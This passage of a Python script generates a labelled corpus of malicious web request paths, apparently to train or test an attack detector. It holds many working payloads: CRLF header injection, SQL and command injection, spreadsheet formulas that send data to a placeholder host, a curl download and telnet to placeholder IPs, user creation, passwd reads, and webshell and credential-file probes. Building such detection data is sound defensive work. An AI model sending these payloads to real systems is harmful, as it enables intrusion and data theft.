    add("ldap", req)

# CRLF / header injection: a line end (in any encoding), then a header or a second message.
crlf_ends = ["%0d%0a", "%0D%0A", "%0a", "%0A", "%0d", "%0D", "%0d%0a%20", "%0a%20", "%0d%0a%09", "%250d%250a", "%250a",
             "%25250d%25250a", "%u000d%u000a", "%u000a", "%E5%98%8A%E5%98%8D", "%E5%98%8A", "%E5%98%8D%E5%98%8A", "%c4%8d%c4%8a",
             "%0d%0d%0a", "%3f%0d%0a", "%23%0d%0a", "%0A%0D", "%c0%8d%c0%8a", "%e0%80%8a"]
crlf_headers = ["Set-Cookie: sid=" + "attacker", "Set-Cookie:crlf=injection", "Location: https://evil.example/", "Location:http://203.0.113.9",
                "Content-Type: text/html", "Content-Length: 0", "X-XSS-Protection: 0", "Access-Control-Allow-Origin: *",
                "Access-Control-Allow-Credentials: true", "Refresh: 0; url=https://evil.example", "Link: <https://evil.example>; rel=preload",
                "X-Forwarded-For: 127.0.0.1", "X-Injected: yes", "Injected-Header: 1", "CRLF-Test: x", "Cache-Control: no-store",
                "Host: evil.example", "Content-Security-Policy: default-src *", "Transfer-Encoding: chunked", "Server: evil",
                "Content-Disposition: attachment; filename=x.html", "X-Frame-Options: ALLOWALL", "Strict-Transport-Security: max-age=0",
                "Vary: *", "Pragma: no-cache", "Expires: 0", "Last-Modified: x", "Connection: close", "Keep-Alive: 1", "Upgrade: websocket",
                "Cookie: admin=1", "Authorization: Basic YTpi", "Referer: https://evil.example", "User-Agent: x", "Header:value"]
crlf_bodies = ["%0d%0a<script>alert(1)</script>", "<html>pwned</html>", "HTTP/1.1 200 OK", "%0d%0aHTTP/1.1 200 OK%0d%0aContent-Type: text/html",
               "GET /admin HTTP/1.1%0d%0aHost: x", "<svg onload=alert(1)>"]
crlf_ctx = ["/", "/redirect?url=", "/?lang=", "/login?next=", "/api/v1/track?ref=", "/go?to=https://example.com/", "/search?q=",
            "/download?file=a.pdf", "/%3f", "/x/", "/page.php?id=1", "/set?theme=dark"]
for i in range(160):
    e = pick(crlf_ends)
    if i % 5 == 4:
        tail = e + pick(crlf_bodies)
    else:
        tail = e + pick(crlf_headers)
        if grm.random() < 0.25:
            tail += e + pick(crlf_headers)
    tail = tail.replace(" ", pick(["%20", "+", "", "%09"]))
    add("crlf", pick(crlf_ctx) + tail)

# ---------------------------------------------------------------- value probes (no random draws: the sets above stay as they are)
# Probes that test how one value is quoted, read or run, sent bare in a
# parameter the way testers and scanners send them, each in the three
# encodings a client gives: everything escaped, a form encoder, as typed.
def three_ways(cat, ctx, payload):
    add(cat, ctx + enc(payload))
    add(cat, ctx + urllib.parse.quote_plus(payload, safe="/()'*,"))
    add(cat, ctx + "".join(c if 0x21 <= ord(c) < 0x7F else enc(c) for c in payload))


probe_ctx = ["/item.php?id=", "/search?q=", "/view?page=", "/login?user=", "/api/lookup?host="]
sql_probes = [
    "x')--", ")#", "1))", "admin'", "test\"", "'=0", "\" \"", "1'1", "*/'", "1-false", "1*1337", "1 div 0",
    "1 limit 1,1", "7 rlike 7", "1 is not null", "1 into @a,@b", "if(1,1,0)", "1 or x=x--", "' or !0--", "'or-1--",
    "') order by 1/*", "1 or 1/*", "' union select banner from v$version--", "1/0", "'-||0'", "1'=1", "'-1'", "%'",
    "-1 or 3*2*1=6 --", "' and user() like 'root%", "ROWNUM=ROWNUM", "1 rlike sleep(5)", "'\"<>", "\\x27",
]
cmd_probes = [
    "127.0.0.1\\nid", "a)\\n/bin/ls -al\\n", "\\nnetstat -an\\n", "1 | netstat -an", "a)|ps", "'|ver'", "a;|id'",
    "uname -r;", "ps aux|", "ls /;", "ip a", "ls -la /var/www", "id -u", "php -r 'system(\"id\");'", "1)&hostname",
    "a\"&ver", ";history", "|find / -name \"*.conf\"", "& timeout /t 10", "curl -o /tmp/x http://203.0.113.9/x",
    "dir /s", ";id\\n", "|| ping -c 10 127.0.0.1 ||",
]
ldap_probes = ["admin))(uid=admin", "x)(userPassword=a*", "*)(objectClass=user", "*=*", "jdoe)) (|(cn=*"]
for i, p in enumerate(sql_probes):
    three_ways("sqli", probe_ctx[i % len(probe_ctx)], p)
for i, p in enumerate(cmd_probes):
    three_ways("cmdi", probe_ctx[i % len(probe_ctx)], p)
for i, p in enumerate(ldap_probes):
    three_ways("ldap", probe_ctx[i % len(probe_ctx)], p)

# Payloads written with "+" for their spaces, which a client that encodes the
# whole payload sends as "%2B"; quoting probes in a REST path's last segment;
# arithmetic expansion and quote-split paths; spreadsheet formulas.
plus_probes = [("sqli", "1'+or+'1'='1"), ("sqli", "1+union+all+select+null,null--"),
               ("cmdi", "x||ping+-c+10+127.0.0.1||"), ("cmdi", "a+;+id"), ("xss", "<svg+onload=alert(1)>")]
for i, (cat, p) in enumerate(plus_probes):
    three_ways(cat, probe_ctx[i % len(probe_ctx)], p)
for i, p in enumerate(["1'", "')", "1\"", "7)", "12 --", "''"]):
    three_ways("sqli", ["/api/items/", "/product/", "/user/"][i % 3], p)
for i, p in enumerate(["$((6*7))", ";cat /e\"t\"c/pa\"s\"swd", "| tee /tmp/x", ";exit", "echo aWQ= | base64 -d"]):
    three_ways("cmdi", probe_ctx[i % len(probe_ctx)], p)
for i, p in enumerate(["=cmd|' /C calc'!A0", "+HYPERLINK(\"http://203.0.113.9/x\",\"a\")", "@SUM(1+1)*cmd|' /C notepad'!A1",
                       "=IMPORTXML(CONCAT(\"http://203.0.113.9/?\",A1),\"//a\")"]):
    three_ways("formula", probe_ctx[i % len(probe_ctx)], p)

# Source and working files beside a page; version-control and config files.
for path in ["/shop/anadir_old.jsp", "/app/view.php.", "/Default.aspx.cs", "/shop/Login.jsp.java", "/.gitignore",
             "/configuration.php", "/h2-console/", "/blog/.hgignore"]:
    add("sensitive-file", path)
# Webshells looked for where a WordPress site keeps no scripts of its own.
for path in ["/wp-includes/fonts/iq.php", "/wp-includes/css/themes.php", "/wp-content/uploads/2023/11/cache.php",
             "/wp-content/about.php", "/wp-admin/images/admin.php", "/blog/wp-includes/Text/Diff/index.php"]:
    add("webshell", path)
for path in ["/nmaplowercheck1700000000", "/SQLiteManager-1.2.4/main.php", "/plugins/system/plugin_googlemap2_proxy.php?url=",
             "/fckeditor/editor/filemanager/connectors/php/upload.php?Type=Media", "/phpmyadmin4.8.5/index.php",
             "/owa/auth/logon.aspx?url=https%3a%2f%2f1%2fecp%2f", "/config/getuser?index=0", "/@vite/env", "/v2/_catalog"]:
    add("scanner", path)
# Header injection through the Unicode line separators some stacks honour.
for path in ["/redirect?to=%2F%E2%80%A8Set-Cookie:a=1", "/page?lang=en%E2%80%A9Location:%20http://203.0.113.9/",
             "/page?x=1%C2%85Set-Cookie:%20sid=1", "/r?u=%u2028X-Forwarded-Host:%20203.0.113.9"]:
    add("crlf", path)
for path in ["/import?yaml=--- !ruby/object:Gem::Installer", "/load?data=cos%0Asystem%0A(S'id'%0AtR.",
             "/api/parse?json=%7B%22@type%22:%22com.sun.rowset.JdbcRowSetImpl%22,%22autoCommit%22:true%7D"]:
    add("deserialization", path)
add("cmdi", "/render?tex=%5Cimmediate%5Cwrite18%7Bid%7D")
# Format strings encoded twice, whose widths look like escapes of control bytes.
add("format-string", "/cgi-bin/view?name=%2508x.%2508x.%2508x.%2508x")
add("format-string", "/search?q=%2510%24n%2510%24n")
# A vertical tab encoded twice as white space, a keyword split by a comment
# that a filter strips, routine names only a database knows, quoted commands.
for path in ["/item.php?id=1%250bor%250b1=1", "/list?id=-1%27%20uni/**/on%20sel/**/ect%201,2%23",
             "/report?date=bfilename", "/report?tz=tz_offset", "/admin/run?q=exec%20xp"]:
    add("sqli", path)
for path in ["/tools/lookup?host=%27id%27", "/tools/lookup?host=%20%27sleep%2050%27"]:
    add("cmdi", path)
# Cluster and container APIs asked of a web server, and Exchange's autodiscover
# with a mailbox address smuggled into its query.
for path in ["/api/v1/namespaces/kube-system/secrets", "/api/v1/pods", "/v1.41/containers/create",
             "/metrics/cadvisor", "/autodiscover/autodiscover.xml?@example.com/mapi/nspi/?&Email=autodiscover/x"]:
    add("scanner", path)
# Scripts dropped where Joomla keeps uploaded images, a CMS's known
# exploitable script and its overwritten arrays, a pipe into another tool.
for path in ["/images/stories/3xp.php", "/images/stories/food/cr0t.php?conf"]:
    add("webshell", path)
for path in ["/plus/erraddsave.php?dopost=saveedit&arrs1[]=99&arrs2[]=102", "/cms/plus/erraddsave.php",
             "/soap.cgi?service=WANIPConn1", "/cgi-bin/supervisor/CloudSetup.cgi?exefile=ls"]:
    add("scanner", path)
add("cmdi", "/tools/lookup?host=x%20%7C%20telnet%20203.0.113.7%2023")
# Seen in real sites' logs: a batch file piped into a command, a command as a
# whole value ended by ";", a call joined with PHP's string operator, a quote
# as a parameter name, a marker hash in a column list, a file manager told to
# make a script.
for cat, path in [("cmdi", "/scripts/test.bat|dir"), ("cmdi", "/export.php?action=id;&filename"),
                  ("cmdi", "/cgi-bin/hw3.php?daysonly=0).system(id).("), ("sqli", "/nav.html?%2527=1&period=current"),
                  ("sqli", "/api/v1.index.article/getList.html?field=id,md5(999999999)&size=1"),
                  ("webshell", "/admin/index.php?p=ajax-ops&op=elfinder&cmd=mkfile&name=sh.php&target=l1_Lw"),
                  ("sqli", "/js/hrm/getdata.jsp?cmd=getSelectAllId&sql=select+547653*865674+as+id"),
                  ("cmdi", "/wp-admin/admin-post.php?vrc_cmd=phpinfo"),
                  ("ssi-template", "/cgi-bin/ciwweb.pl?hid_javascript=1&hid_Random=[%2542154*40638%25]"),
                  ("ssi-template", "/bin/view/%22%5d%5d%20%7b%7basync%20async%3d%22true%22%7d%7d%7b%7bgroovy%7d%7d"),
                  ("scanner", "/actuator;/env;"), ("scanner", "/bin/wcm/search/gql.json;%0aa.css?query=type:base"),
                  ("scanner", "/carbon/server-admin/memory_info.jsp;.jar"),
                  ("cmdi", "/contact/response.write(9454540*9852045)/personal"),
                  ("cmdi", "/laws/search?q=&type=%27%2bprint%20localtime()*0%2b0xFFF9999-28226%2b%27"),
                  ("scanner", "/.svn::$INDEX_ALLOCATION/entries"), ("scanner", "/?__debugger__=yes&cmd=resource&f=debugger.js"),
                  ("sqli", "/laws/-1%20OR%203+414-414-1=0+0+0+1/law"),
                  ("cmdi", "/news/search?q=print(int)0xFFF9999-72960"),
                  ("cmdi", "/news/search?q=expr%20268409241%20-%201442%3b"),
                  ("ssi-template", "/answers/search?q=dfb{%2398991*97996}xca")]:
    add(cat, path)
# Probes of where a value ends, a web scanner's own markers, and what dropped
# scripts are looked for by: PHP under cgi-bin, environment files under any
# name, a database dump packed, PHP code sent in base64.
for cat, path in [("sqli", "/news/search?q='%22/$[].%3E"), ("sqli", "/producto/find?id=59'[0]"),
                  ("sqli", "/about.php?id=1'A=0"), ("sqli", "/special.php?sub=22,28,29%27&order=ml_man"),
                  ("sqli", "/answers/search?q='%2BNSFTW%2B'"), ("sqli", "/news/1188%20OR%20NS%3d%27ss/show"),
                  ("sqli", "/assets/js'|||'/jquery.js"),
                  ("cmdi", "/OvCgi/webappmon.exe?ins=nowait&act=natping&sel=%22255.255.255.255%20%26%20id%26%22"),
                  ("cmdi", "/ping?host=df+-h"), ("cmdi", "/exec.php?cmd=which+bash"),
                  ("webshell", "/cgi-bin/moon.php"), ("webshell", "/alfa-shell-v4.php"), ("webshell", "/shell20211028.php"),
                  ("sensitive-file", "/aws.env.json"), ("sensitive-file", "/api/shared/config/config.env"),
                  ("sensitive-file", "/www.example.org.sql.7z"), ("sensitive-file", "/cgi-bin.tar.gz"),
                  ("cmdi", "/.well-known/slicemap.php?wall=c3lzdGVtKCd3Z2V0IGh0dHBzOi8vcGFzdGViaW4uY29t"),
                  ("cmdi", "/assets/images/images.php?wall=dmFyX2R1bXAoNDM2MzQ1NzU0KTs="),
                  ("sqli", "/iweb/index.php?Gender=men%27&Category=shorts"), ("sqli", "/en/Ongoing-Projects'A=0"),
                  ("sqli", "/item.php?id=%3B"), ("sqli", "/contacts.php?email=%25"),
                  ("cmdi", "/ping.php?host=x%7Cuseradd%20hacker"), ("cmdi", "/ping.php?host=1%3Blsblk"),
                  ("cmdi", "/ping.php?host=%24()"), ("cmdi", "/ping.php?host=%0d%0a"),
                  ("sensitive-file", "/etc/postgresql/14/main/pg_hba.conf"), ("webshell", "/wp-configs.php")]:
    add(cat, path)

# Scanners' active checks: a quote filter passed by a hex literal, a comment
# ended by a line end, command words split by carets or glued to empty
# variables, PowerShell cmdlets, template tags of Thymeleaf, Smarty, Liquid
# and Dust, and a refresh header's value.
for cat, path in [("sqli", "/item.php?id=0x27"), ("sqli", "/item.php?id=1%23x%0aAND%23x%0a1=1"),
                  ("sqli", "/item.php?q=shoes%27("), ("sqli", "/item.php?id=1%20between%201%20and%202"),
                  ("cmdi", "/ping.php?host=x%26w^h^o^a^m^i"), ("cmdi", "/ping.php?host=5%26sleep$u%205%26"),
                  ("cmdi", "/ping.php?host=%3Bstart-sleep%20-s%205"), ("cmdi", "/ping.php?host=x%7Ctimeout%20/T%205"),
                  ("ssi-template", "/item.php?q=5[[7331*4217]]"),
                  ("ssi-template", "/item.php?q={math%20equation=%227*7%22}"),
                  ("ssi-template", "/item.php?q={%25%20assign%20x%20=%207%20%25}{{%20x%20|%20times:%207%20}}"),
                  ("ssi-template", "/item.php?q=zj{@math%20key=%222614%22%20method=%22multiply%22%20operand=%221450%22/}zj"),
                  ("crlf", "/item.php?q=5%3fSet-Cookie:crlfinjection=crlfinjection")]:
    add(cat, path)

# What real sites' logs hold from webshell and secret hunters and from the
# scanners that knock with code run markers.
for cat, path in [("webshell", "/wp-good.php"), ("webshell", "/blog/wp-conflg.php"), ("webshell", "/randkeyword.PhP7"),
                  ("webshell", "/.alf.php"), ("webshell", "/11index.php"), ("webshell", "/adminfuns.php"),
                  ("webshell", "/wp_wrong_datlib.php"), ("webshell", "/assets/images/accesson.php"),
                  ("webshell", "/wp-content/themes/pridmag/db.php?u"), ("webshell", "/chosen.php?p="),
                  ("sensitive-file", "/aws-credentials.json"), ("sensitive-file", "/sendgrid_secret.txt"),
                  ("sensitive-file", "/config/mailgun.json"), ("sensitive-file", "/cgi-bin/ExportAllSettings.sh"),
                  ("sensitive-file", "/public_html.tar.gz"), ("sensitive-file", "/wp-content.zip"),
                  ("lfi-rfi", "/wpindex.php?idb=https://raw.githubusercontent.com/x/x/main/ExV1"),
                  ("cmdi", "/?a=echo%20-n%20HelloNginx%7Cmd5sum"), ("cmdi", "/sync.php?path=|rm+x.txt|cat"),
                  ("ssi-template", "/search?q=dfb{{{this}}}xca"),
                  ("xss", "/search?q=data%3a%3bbase64%2cJyI%2bPHNjcmlwdD5uZXRzcGFya2VyKDB4MDgzMjg1KTwvc2NyaXB0Pg%3d%3d")]:
    add(cat, path)
# The same for code run by PHP ("die(md5(...))"), counted with command injection:
# the corpus has no class of its own for code injection.
for path in ["/App/?content=die(md5(HelloThinkPHP))", "/media/media.php?1=assert&2=die%28pi%28%29%2A42%29%3B"]:
    add("cmdi", path)

# dedupe, keep order
seen = set()
lines = []
for c, r in out:
    if r in seen:
        continue
    seen.add(r)
    lines.append(f"{c}\t{r}")
with open(sys.argv[1], "w", newline="\n") as f:
    f.write("\n".join(lines) + "\n")
print(len(lines), "attack lines", file=sys.stderr)
